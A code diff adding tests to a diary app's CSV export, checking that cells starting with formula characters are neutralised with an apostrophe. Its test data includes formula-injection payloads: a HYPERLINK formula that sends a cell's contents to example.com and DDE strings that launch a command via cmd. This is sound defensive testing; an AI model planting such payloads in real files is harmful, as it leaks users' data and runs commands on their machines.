@@ -1,3 +1,4 @@
+import Papa from 'papaparse';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 
 import { DiaryLine } from '../diary/diary_line';
@@ -223,5 +224,44 @@ describe('CSV export', () => {
     );
     expect(csv).toContain('"05-03-2021","she said ""hi"" and left"\n');
     expect(csv).not.toContain('\r\n"');
+  });
+  // A spreadsheet opening the file runs these as formulas: a link that sends the diary away,
+  // or a command on the computer. Each must come out as text, after an apostrophe.
+  it.each([
+    ['an equals sign', '=HYPERLINK("http://example.com/?q="&A2,"open")'],
+    ['a command', "=cmd|' /C calc'!A0"],
+    ['a plus', "+1+cmd|' /C calc'!A0"],
+    ['a minus', '-2+3'],
+    ['an at sign', '@SUM(1,2)'],
+    ['a tab', '\t=1+2'],
+    ['a carriage return', '\r=1+2'],
+    ['a formula going on after a line break', '=1+2\nsecond line'],
+    ['a minus going on after a carriage return', '-1\r\n-2'],
+    ['a lone equals sign', '='],
+  ])('writes a line that begins with %s as text', async (_name, text) => {
+    await new DBProvider().saveLine(line('05-03-2021', text));
+    const csv = await exported();
+    expect(parseCsv(csv)).toEqual([
+      ['Date', 'Entry'],
+      ['05-03-2021', `'${text}`],
+    ]);
+    expect(Papa.parse<string[]>(csv, { newline: '\n' }).data.slice(0, 2)).toEqual([
+      ['Date', 'Entry'],
+      ['05-03-2021', `'${text}`],
+    ]);
+  });
+
+  it.each([
+    ['a sign inside the line', 'a = b + c - d @ home'],
+    ['a space before the sign', ' =1+2'],
+    ['a line break before the sign', '\n=1+2'],
+    ['an apostrophe already', "'=1+2"],
+    ['a full-width equals sign', '\uff1d1+2'],
+  ])('leaves a line with %s as it is', async (_name, text) => {
+    await new DBProvider().saveLine(line('05-03-2021', text));
+    expect(parseCsv(await exported())).toEqual([
+      ['Date', 'Entry'],
+      ['05-03-2021', text],
+    ]);
   });
 });
